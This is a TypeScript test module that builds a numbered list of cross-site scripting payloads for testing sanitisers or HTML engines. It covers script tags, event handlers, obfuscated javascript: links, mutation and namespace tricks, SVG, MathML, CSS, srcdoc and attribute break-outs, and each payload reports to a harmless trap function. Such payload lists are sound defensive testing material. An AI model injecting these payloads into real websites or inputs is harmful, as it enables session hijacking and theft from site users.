/**
 * Script-injection vectors for tests of hostile content: script elements, event-handler
 * attributes, script links, markup that changes meaning when parsed again (mutation), elements
 * that change namespace, SVG and MathML, style sheets, `srcdoc`, templates and attribute
 * break-outs, broken markup and encoded forms. Each vector calls `top.__xss(n)` (or `alert`) when
 * it runs, so a page-wide trap can tell which one got through. The list is exported whole so that
 * any page or engine under test can take it.
 */

export type VectorKind =
  | 'assorted'
  | 'mutation'
  | 'namespace'
  | 'script link'
  | 'svg and mathml'
  | 'css'
  | 'srcdoc'
  | 'template'
  | 'attribute';

/** `$X` stands for the call that reports the vector. */
const ASSORTED: readonly string[] = [
  '<script>$X</script>',
  '<script src="data:text/javascript,$X"></script>',
  '<script>/*</script><script>*/$X</script>',
  '<img src=x onerror=$X>',
  '<img src="x" onerror="$X">',
  "<img src='x' onerror='$X'>",
  '<img src=`x` onerror=$X>',
  '<img/src/onerror=$X>',
  '<img src=x:x onerror=$X//',
  '<img srcset=x onerror=$X>',
  '<picture><source srcset=x><img src=x onerror=$X></picture>',
  '<svg onload=$X>',
  '<svg/onload=$X>',
  '<svg><script>$X</script></svg>',
  '<svg><animate onbegin=$X attributeName=x dur=1s>',
  '<svg><set onbegin=$X attributeName=x to=1>',
  '<svg><a xlink:href="javascript:$X"><text x=20 y=20>tap</text></a></svg>',
  "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='$X'/></svg>#x\"/></svg>",
  '<svg><foreignObject><img src=x onerror=$X></foreignObject></svg>',
  '<svg><style><img src=x onerror=$X></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=$X>',
  '<math><mi xlink:href="javascript:$X">tap</mi></math>',
  '<math href="javascript:$X">tap</math>',
  '<math><maction actiontype="statusline#" xlink:href="javascript:$X">tap</maction></math>',
  '<a href="javascript:$X">tap</a>',
  '<a href="JaVaScRiPt:$X">tap</a>',
  '<a href=" javascript:$X">tap</a>',
  '<a href="java&#x09;script:$X">tap</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;$X">tap</a>',
  '<a href="&#x6A;avascript&#x3A;$X">tap</a>',
  '<a href="javascript&colon;$X">tap</a>',
  '<a href="data:text/html,<script>$X</script>">tap</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD50b3AuX194c3MoMCk8L3NjcmlwdD4=">tap</a>',
  '<a onclick=$X>tap</a>',
  '<a href="#" onmouseover=$X>tap</a>',
  '<iframe src="javascript:$X"></iframe>',
  '<iframe srcdoc="<script>$X</script>"></iframe>',
  '<iframe src="data:text/html,<script>$X</script>"></iframe>',
  '<object data="javascript:$X"></object>',
  '<object type="text/html" data="data:text/html,<script>$X</script>"></object>',
  '<embed src="javascript:$X">',
  '<body onload=$X>',
  '<body/onpageshow=$X>',
  '<details open ontoggle=$X>',
  '<input autofocus onfocus=$X>',
  '<select autofocus onfocus=$X></select>',
  '<textarea autofocus onfocus=$X></textarea>',
  '<div contenteditable autofocus onfocus=$X>x</div>',
  '<div tabindex=1 autofocus onfocusin=$X>x</div>',
  '<video><source onerror=$X></video>',
  '<audio src=x onerror=$X>',
  '<video poster=javascript:$X></video>',
  '<marquee onstart=$X>x</marquee>',
  '<style onload=$X></style>',
  '<link rel=stylesheet href="javascript:$X">',
  '<link rel=import href="data:text/html,<script>$X</script>">',
  '<meta http-equiv="refresh" content="0;url=javascript:$X">',
  '<base href="javascript:$X//">',
  '<form action="javascript:$X"><input type=submit></form>',
  '<form><button formaction="javascript:$X">go</button></form>',
  '<isindex action=javascript:$X type=image>',
  '<table background="javascript:$X"><tr><td>x</td></tr></table>',
  '<div style="background:url(javascript:$X)">x</div>',
  '<div style="width:expression($X)">x</div>',
  '<style>@import "javascript:$X";</style>',
  '<template><img src=x onerror=$X></template>',
  '<xmp><img src=x onerror=$X></xmp>',
  '<noscript><p title="</noscript><img src=x onerror=$X>">',
  '<!--<img src="--><img src=x onerror=$X//">',
  '<img """><script>$X</script>">',
  '<scr<script>ipt>$X</scr</script>ipt>',
  '<<script>$X//<</script>',
  '<<img src=x onerror=$X>>',
  '"><script>$X</script>',
  "'><img src=x onerror=$X>",
  '" onmouseover="$X" x="',
  "' onfocus='$X' autofocus '",
  '</textarea><script>$X</script>',
  '</title><script>$X</script>',
  '</style><script>$X</script>',
  '</script><script>$X</script>',
  '<p id="</p><img src=x onerror=$X>">',
  '<img src=x onerror=$X',
  '<div><img src=x onerror=$X></div',
  '<svg><![CDATA[><img src=x onerror=$X>]]></svg>',
  '<x onclick=$X>tap</x>',
  '<custom-element onmouseenter=$X>x</custom-element>',
  '<img src=x id=1 name=2 onerror=$X>',
  '<img src=x onerror=top["__x"+"ss"](0)>',
  '<img src=x onerror=eval(atob("dG9wLl9feHNzKDAp"))>',
  '<img src=x onerror="&#116;&#111;&#112;.__xss(0)">',
  '<img src=x onerror=\\u0074op.__xss(0)>',
  '<svg onload=alert(1)>',
  '<img src=x onerror=alert(document.domain)>',
  '<script>alert(1)</script>',
  'javascript:$X',
  'JAVASCRIPT:$X',
  'data:text/html,<script>$X</script>',
  '{{constructor.constructor("$X")()}}',
  '${$X}',
  '&lt;script&gt;$X&lt;/script&gt;',
  '&#60;script&#62;$X&#60;/script&#62;',
  '%3Cscript%3E$X%3C%2Fscript%3E',
  '\\u003cscript\\u003e$X\\u003c/script\\u003e',
  '\u003cimg src=x onerror=$X\u003e',
  '<img src=x onerror=$X>\u2028<b>line</b>\u2029',
  '<b onmouseover=$X>bold</b>',
  '<i style="color:red" onclick=$X>italic</i>',
  '<p><br onload=$X><u>under</u></p>',
];

/** Markup that serialises into something else than it parsed from, so a second parse runs it. */
const MUTATION: readonly string[] = [
  '<noscript><b title="</noscript><img src=x onerror=$X>"></b></noscript>',
  '<textarea><b title="</textarea><img src=x onerror=$X>"></b></textarea>',
  '<title><b title="</title><img src=x onerror=$X>"></b></title>',
  '<noembed><b title="</noembed><img src=x onerror=$X>"></b></noembed>',
  '<noframes><b title="</noframes><img src=x onerror=$X>"></b></noframes>',
  '<iframe><b title="</iframe><img src=x onerror=$X>"></b></iframe>',
  '<svg></p><style><b title="</style><img src=x onerror=$X>"></b></style></svg>',
  '<math><mtext><table><mglyph><style><!--</style><b title="--><img src=x onerror=$X>"></b>',
  '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=$X>',
  '<math><mtext><h2><a><h3></a></h3><mglyph><svg><mtext><style><b title="</style><img src=x onerror=$X>"></b>',
  '<select><template><style><img src=x onerror=$X></style></template></select>',
  '<table><div><img src=x onerror=$X></div></table>',
  '<table><caption><svg><style><img src=x onerror=$X></style></svg></caption></table>',
  '<!--><img src=x onerror=$X>-->',
  '<!---><img src=x onerror=$X>-->',
  '<!-- --!><img src=x onerror=$X>-->',
  '<?x ><img src=x onerror=$X>?>',
  '</p onclick=$X><p>after</p>',
  '<b title="&lt;/b&gt;&lt;img src=x onerror=$X&gt;">quoted</b>',
  '<svg><style><![CDATA[</style><img src=x onerror=$X>]]></style></svg>',
];

/** Elements that move markup between the HTML, SVG and MathML namespaces. */
const NAMESPACE: readonly string[] = [
  '<svg><p><img src=x onerror=$X></p></svg>',
  '<svg><font color=red><img src=x onerror=$X></font></svg>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=$X></annotation-xml></math>',
  '<math><annotation-xml encoding="text/html"><style><img src=x onerror=$X></style></annotation-xml></math>',
  '<math><semantics><annotation-xml encoding="application/xhtml+xml"><img src=x onerror=$X></annotation-xml></semantics></math>',
  '<svg><foreignObject><style><img src=x onerror=$X></style></foreignObject></svg>',
  '<svg><desc><svg><img src=x onerror=$X></svg></desc></svg>',
  '<svg><title><style><img src=x onerror=$X></style></title></svg>',
  '<math><mi><svg><foreignObject><img src=x onerror=$X></foreignObject></svg></mi></math>',
  '<math><mtext><svg><style><img src=x onerror=$X></style></svg></mtext></math>',
  '<math><style><img src=x onerror=$X></style></math>',
  '<svg xmlns="http://www.w3.org/1999/xhtml"><img src=x onerror=$X></svg>',
  '<html:img xmlns:html="http://www.w3.org/1999/xhtml" src=x onerror=$X>',
  '<svg><script href="data:text/javascript,$X"></script></svg>',
  '<svg><script xlink:href="data:text/javascript,$X"></script></svg>',
];

/** `javascript:` and other script URLs, spelt so that a simple check misses them. */
const SCRIPT_LINK: readonly string[] = [
  '<a href=javascript:$X>tap</a>',
  '<a href="jav&#x0A;ascript:$X">tap</a>',
  '<a href="jav&#x0D;ascript:$X">tap</a>',
  '<a href="java&Tab;script:$X">tap</a>',
  '<a href="java&NewLine;script:$X">tap</a>',
  '<a href="&#x01;javascript:$X">tap</a>',
  '<a href="&#x20;&#x0C;javascript:$X">tap</a>',
  '<a href="&#0000106;avascript:$X">tap</a>',
  '<a href="javascript&#x3a;$X">tap</a>',
  '<a href="javascript:%20$X">tap</a>',
  '<a href="javascript://%0A$X">tap</a>',
  '<a href="vbscript:$X">tap</a>',
  '<a href="data:text/html;charset=utf-8,%3Cscript%3E$X%3C/script%3E">tap</a>',
  '<a xlink:href="javascript:$X">tap</a>',
  '<a href="https://example.com/" ping="javascript:$X">tap</a>',
  '<map name=m><area shape=rect coords=0,0,99,99 href="javascript:$X"></map><img usemap=#m src=x>',
  '<form><input type=image src=x formaction="javascript:$X"></form>',
  '<iframe src="jAvAsCrIpT&colon;$X"></iframe>',
  '<embed src="data:text/html,<script>$X</script>">',
];

/** Script and events through SVG animation, images and links, and through MathML. */
const SVG_AND_MATHML: readonly string[] = [
  '<svg><a><animate attributeName=href values="javascript:$X"/><text x=20 y=20>tap</text></a></svg>',
  '<svg><a><set attributeName=href to="javascript:$X"/><text x=20 y=20>tap</text></a></svg>',
  '<svg><a href="javascript:$X"><circle r=40 /></a></svg>',
  '<svg><image href=x onerror=$X />',
  '<svg><discard onbegin=$X />',
  '<svg><animateTransform onbegin=$X attributeName=transform type=rotate dur=1s />',
  '<svg><animate onend=$X attributeName=x dur=0.1s />',
  "<svg><filter><feImage href=\"data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='$X'/>\"/></filter></svg>",
  '<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">$X</handler></svg>',
  '<svg><style>@import url("javascript:$X");</style></svg>',
  '<svg><g onload=$X><rect width=9 height=9 /></g></svg>',
  '<math><mtext><img src=x onerror=$X></mtext></math>',
  '<math><maction actiontype=toggle onclick=$X><mi>a</mi><mi>b</mi></maction></math>',
  '<math><mi onmouseover=$X>x</mi></math>',
  '<math><a href="javascript:$X">tap</a></math>',
];

/** Style sheets and style attributes that load a script URL or fire an event. */
const CSS: readonly string[] = [
  '<style>*{background-image:url("javascript:$X")}</style>',
  '<div style="background-image:url(&quot;javascript:$X&quot;)">x</div>',
  '<div style="background:url(\\6a avascript:$X)">x</div>',
  '<style>@import url("data:text/css,*{background:url(javascript:$X)}");</style>',
  '<link rel=stylesheet href="data:text/css,*{background:url(javascript:$X)}">',
  '<style>@keyframes k{}</style><div style="animation-name:k" onanimationstart=$X>x</div>',
  '<div style="transition:color 1ms;color:red" ontransitionend=$X>x</div>',
  '<div style="behavior:url(#default#time2)" onbegin=$X>x</div>',
  '<div style="-moz-binding:url(data:text/xml,x)" onmouseover=$X>x</div>',
  '<style>body{width:expression($X)}</style>',
  '<div style="x:expression\\($X)">x</div>',
  '<style>/*</style><img src=x onerror=$X>*/</style>',
  '<p style="color:red;}</style><img src=x onerror=$X>">styled</p>',
  '<div style="content:\'</style><script>$X</script>\'">x</div>',
];

/** Documents inside `srcdoc`, with their markup raw or encoded. */
const SRCDOC: readonly string[] = [
  '<iframe srcdoc="&lt;script&gt;$X&lt;/script&gt;"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=$X&gt;"></iframe>',
  "<iframe srcdoc='<svg onload=$X>'></iframe>",
  '<iframe srcdoc="&#60;script&#62;$X&#60;/script&#62;"></iframe>',
  '<iframe srcdoc="<iframe srcdoc=\'&lt;script&gt;$X&lt;/script&gt;\'></iframe>"></iframe>',
  '<iframe sandbox="allow-scripts allow-same-origin" srcdoc="<script>$X</script>"></iframe>',
  '<iframe srcdoc="<a href=\'javascript:$X\'>tap</a>"></iframe>',
  '<frameset><frame src="javascript:$X"></frameset>',
];

/** Template elements and shadow roots, and text that a template engine would evaluate. */
const TEMPLATE: readonly string[] = [
  '<template><script>$X</script></template>',
  '<template shadowrootmode=open><img src=x onerror=$X></template>',
  '<div><template shadowrootmode="open"><script>$X</script></template></div>',
  '</template><img src=x onerror=$X>',
  '<template><template><img src=x onerror=$X></template></template>',
  '<table><template><img src=x onerror=$X></template></table>',
  '<slot onslotchange=$X></slot>',
  '{{$X}}',
  '#{$X}',
  '<%= $X %>',
  '`;$X;`',
  "'+$X+'",
  '";$X;"',
];

/** Values that break out of the attribute they are put in. */
const ATTRIBUTE: readonly string[] = [
  'x" onmouseover="$X',
  "x' onmouseover='$X",
  'x onmouseover=$X',
  '"/><img src=x onerror=$X>',
  '" autofocus onfocus="$X',
  '&quot; onmouseover=&quot;$X',
  '&#34; onmouseover=&#34;$X',
  '" style="animation-name:x" onanimationstart="$X',
  '"><svg onload=$X>',
  '" href="javascript:$X',
  'x` onmouseover=$X',
  '<a title="x" title="y" onclick=$X>tap</a>',
  '<input value="x" onfocus=$X autofocus>',
  '<div id=x data-x=y onpointerenter=$X>x</div>',
  '<a href="https://example.com/" target=_blank onauxclick=$X>tap</a>',
  '<img src=x onerror = "$X">',
  '<img src=x\tonerror=$X>',
  '<img src=x onerror="$X"/>',
];

/**
 * Binds each kind to its list. The `Record` type makes the compiler demand a list for every
 * `VectorKind` and refuse a key that is not one, so a new kind has to be added to both. The order
 * of the keys matters too: `allVectors` walks them as written here, so 'assorted' takes the lowest
 * numbers. Swapping two keys or inserting a list in the middle renumbers the vectors behind it,
 * and a number noted from an earlier run then points to another vector.
 */
const TEMPLATES: Readonly<Record<VectorKind, readonly string[]>> = {
  assorted: ASSORTED,
  mutation: MUTATION,
  namespace: NAMESPACE,
  'script link': SCRIPT_LINK,
  'svg and mathml': SVG_AND_MATHML,
  css: CSS,
  srcdoc: SRCDOC,
  template: TEMPLATE,
  attribute: ATTRIBUTE,
};

/** Changes that make one template into a few: case, a breakout before it, an encoded space. */
const VARIANTS: readonly ((template: string) => string)[] = [
  (t) => t,
  (t) =>
    t
      .replace(/<([a-z]+)/g, (_m, tag: string) => `<${tag.toUpperCase()}`)
      .replace(/ on([a-z]+)=/g, (_m, ev: string) => ` ON${ev.toUpperCase()}=`),
  (t) => `x"'></a></b></div>${t}`,
];

/**
 * One finished vector: a template after its variant, with the call filled in. `n` is also the
 * position in the list plus one, so a trap that hears 4 finds its vector at `SCRIPT_VECTORS[3]`. A
 * few templates have no `$X` and spell out their own call, either `alert` or `__xss(0)`. Numbering
 * starts at 1, so a reported 0 belongs to no entry by number, and for these templates `n` tells
 * only the position.
 */
export interface ScriptVector {
  /** Number reported by the vector's call. */
  readonly n: number;
  /**
   * The list the template came from. It stays the same through all variants: an 'svg and mathml'
   * template with upper-case tags or with the breakout put before it is still 'svg and mathml'.
   * Results grouped by kind therefore mix the plain and the changed forms.
   */
  readonly kind: VectorKind;
  /**
   * The raw string to feed to the page or engine under test. It is not always a whole piece of
   * markup: some are bare URLs such as `javascript:…`, some are attribute values that need a
   * quoted attribute around them, and some are template expressions or encoded text. Such a text
   * may do nothing when it is simply parsed as HTML, so a quiet run in one context says nothing
   * about another. Quotes, tabs and line separators in it are part of the vector and must reach
   * the target unchanged.
   */
  readonly text: string;
}

/**
 * Crosses every variant with every template and numbers the results in one running sequence. It
 * uses no randomness and reads nothing but the constants above, so each load of the module gives
 * the same vectors with the same numbers. The constants have to be initialised before this is
 * called, which is why the exported list stands at the end of the module.
 */
function allVectors(): ScriptVector[] {
  // Holds finished texts, shared by all variants and kinds. The comparison is exact and
  // case-sensitive, so `<svg` and `<SVG` count as two texts. Were one text to come up under two
  // kinds, the kind listed first would keep it.
  const seen = new Set<string>();
  // Also serves as the counter: its length decides the next number, so nothing may be removed or
  // reordered while the loops run.
  const vectors: ScriptVector[] = [];
  // The variants form the outer loop, so all templates come first in their original spelling, then
  // all of them in upper case, then all with the breakout in front. A variant appended to
  // `VARIANTS` therefore only adds numbers at the end. A template added to any list moves the
  // numbers of everything after it, including all later variants.
  for (const variant of VARIANTS) {
    // `Object.entries` types its keys as plain strings; the cast restores `VectorKind`, which
    // holds because `TEMPLATES` is a literal with exactly those keys. Keys that are not
    // integer-like come out in the order they were written, and the numbering relies on that.
    for (const [kind, templates] of Object.entries(TEMPLATES) as [VectorKind, readonly string[]][]) {
      // Templates are taken in list order, and the shared lists themselves are never changed: a
      // variant returns a new string.
      for (const template of templates) {
        // Taken from the length instead of a separate counter, so a skipped text uses up no
        // number. With three vectors stored, `n` is 4; if that text were skipped, the next
        // template would get 4 as well. This keeps the numbers free of gaps and `n - 1` equal to
        // the index.
        const n = vectors.length + 1;
        // The variant works on the template while it still holds `$X`, and the call goes in
        // afterwards. As the fourth template of the first pass, `<img src=x onerror=$X>` becomes
        // `<img src=x onerror=top.__xss(4)>`; the upper-case pass makes `<IMG src=x ONERROR=…>` of
        // it, with a higher number. In `${$X}` only the inner `$X` is replaced, leaving the braces
        // around the call. The replacement text contains no dollar sign, so `replaceAll` inserts
        // it literally. A template without `$X` passes through with only its variant applied.
        const text = variant(template).replaceAll('$X', `top.__xss(${n})`);
        // Compares the finished text, number included. The check has to come before the push,
        // because the push is what moves the numbering on.
        if (seen.has(text)) continue;
        // Recorded only for texts that are kept, so the set and the list grow together, one entry
        // each.
        seen.add(text);
        // `text` already contains `n`, so the two must be stored as a pair; renumbering an entry
        // later would leave its call reporting the old number.
        vectors.push({ n, kind, text });
      }
    }
  }
  // A fresh array on each call. The caller freezes it, which blocks adding, removing or replacing
  // entries; the entries themselves are protected only by their `readonly` types. Tests that want
  // a subset should filter into a new array and keep each `n` as it is.
  return vectors;
}

/** Every vector once, numbered from 1; the templates that call `alert` report through it. */
export const SCRIPT_VECTORS: readonly ScriptVector[] = Object.freeze(allVectors());
